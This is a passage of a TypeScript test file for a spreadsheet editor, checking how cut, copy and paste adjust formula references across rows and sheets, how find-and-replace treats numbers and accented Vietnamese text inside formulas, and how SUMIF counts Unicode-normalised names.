  ["from the receipts to the payments", ["A3", "A3", "B3"], [100, 60, 53, 53]],
  ["to another line", ["A3", "B3", "A5"], [100, 100, 93, 133]],
  ["one line down", ["A3", "B4", "A4"], [100, 100, 140, 133]],
  ["out of the list", ["A3", "A3", "F9"], [100, 140, 133, 133]],
])("prepared balances count an amount once that is moved %s", async (_, addresses, balances) => {
  stubClipboard();
  const session = openCosts();
  addSheet(session);
  const rows = [
    ["In", "Out", "Balance"],
    ["100", "", "=A2-B2"],
    ["40", "", "=C2+A3-B3"],
    ["", "7", "=C3+A4-B4"],
    ["", "", "=C4+A5-B5"],
  ];
  typeRows(session, rows);
  const [from, to, target] = addresses.map((address) => parseCellAddress(address)!);
  session.select(from!, to);
  cut(session);
  session.select(target!);
  await paste(session);
  expect(session.values.slice(1, 5).map((values) => values[2])).toEqual(balances);
});

test("a number is replaced in a formula, but in no address or function there", () => {
  const write = (number: number) =>
    `=$D$14*${number}+LOG14(D141)+'May ${number}'!A14+May${number}!B2+1.${number}&"${number} kg"`;
  expect(replaceInCell({ text: write(14) }, null, "14", "15")).toBe(write(15));
  expect(replaceInCell({ text: "=$D$14+D141" }, null, "d$14", "E$2")).toBe("=$E$2+D141");
});

test("a text is replaced also where its letters are several characters, but not within another letter", () => {
  const text = "Hồ Tây, Ho, Hộ".normalize("NFD");
  expect(replaceInCell({ text }, null, "hồ", "Sen")).toBe("Sen Tây, Ho, Hộ".normalize("NFD"));
  expect(replaceInCell({ text }, null, "ho", "Sen")).toBe("Hồ Tây, Sen, Hộ".normalize("NFD"));
});

test("what is typed has the accents of the file, so that its totals count it", () => {
  const rows = ["Mường Hoa", "Sen Tây Hồ"].map((name, index) => ({
    rowNumber: index + 1,
    cells: [
      { reference: `A${index + 1}`, value: name.normalize("NFD") },
      { reference: `B${index + 1}`, value: 5 },
    ],
  }));
  const session = new SpreadsheetSession({
    initialSheets: readSheets({ worksheets: [{ name: "Data", rows }] }),
    allowFormatting: true,
    allowMultipleSheets: true,
    onSave: async () => undefined,
  });
  session.setText({ row: 2, col: 0 }, "Mường Hoa");
  session.setText({ row: 2, col: 1 }, "2");
  session.setText({ row: 0, col: 3 }, '=SUMIF(A1:A3,"Mường Hoa",B1:B3)');
  expect(session.values[0]?.[3]).toBe(7);
});

describe("after other changes, cut cells", () => {
  /** Two prices with a tax, and their total, which another sheet reads. */
  function openOrder() {
    stubClipboard();
    const session = new SpreadsheetSession({
      initialSheets: [createSheet("Order"), createSheet("Report")],
      allowFormatting: true,
      allowMultipleSheets: true,
      onSave: async () => undefined,
    });
    const rows = [
      ["10", "=A1*$D$1", "", "2"],
      ["30", "=A2*$D$1"],
      ["Total", "=SUM(B1:B2)"],
    ];
    typeRows(session, rows);
    session.set({ activeIndex: 1 });
    session.setText({ row: 0, col: 0 }, "=Order!$B$3");
    session.set({ activeIndex: 0 });
    return session;
  }
  const at = (row: number, col: number) => ({ row, col });
  const report = (session: SpreadsheetSession) => {
    session.set({ activeIndex: 1 });
    return session.values[0]![0];
  };

  test("go on to read the same cells, and others to read them", async () => {
    const session = openOrder();
    session.select(at(2, 0), at(2, 1));
    cut(session);
    session.setText(at(2, 0), "Postage");
    insertRow(session, 0, 0);
    session.select(at(5, 1));
    await paste(session);
    expect(session.grid[5]!.slice(1, 3).map(({ text }) => text)).toEqual(["Total", "=SUM(B2:B3)"]);
    expect(session.values[5]![2]).toBe(80);
    expect(report(session)).toBe(80);
  });

  test("or copied ones read the cell that a dollar sign holds", async () => {
    const session = openOrder();
    session.setText(at(1, 2), "=SUM(B$1:B2)");
    session.setText(at(1, 3), "=Report!$A$1");
    session.select(at(1, 0), at(1, 3));
    copy(session);
    insertRow(session, 0, 0);
    insertRow(session, 3, 2);
    session.set({ activeIndex: 1 });
    insertRow(session, 0, 0);
    session.set({ activeIndex: 0 });
    session.select(at(3, 0));
    await paste(session);
    expect(session.grid[3]!.slice(1, 4).map(({ text }) => text)).toEqual([
      "=A4*$D$2",
      "=SUM(B$2:B4)",
      "=Report!$A$2",
    ]);
  });

  test("are copied when the cut was undone, and when they are pasted once more", async () => {
    const session = openOrder();
    session.select(at(0, 1));
    cut(session);
    session.travel(undo);
    session.select(at(1, 1));
    await paste(session);
    expect(session.grid[1]![1]!.text).toBe("=A2*$D$1");

    cut(session);
    session.select(at(1, 2));
    await paste(session);
    session.select(at(0, 2));
    await paste(session);
    expect([0, 1].map((row) => session.grid[row]![2]!.text)).toEqual(["=A1*$D$1", "=A2*$D$1"]);
  });
});
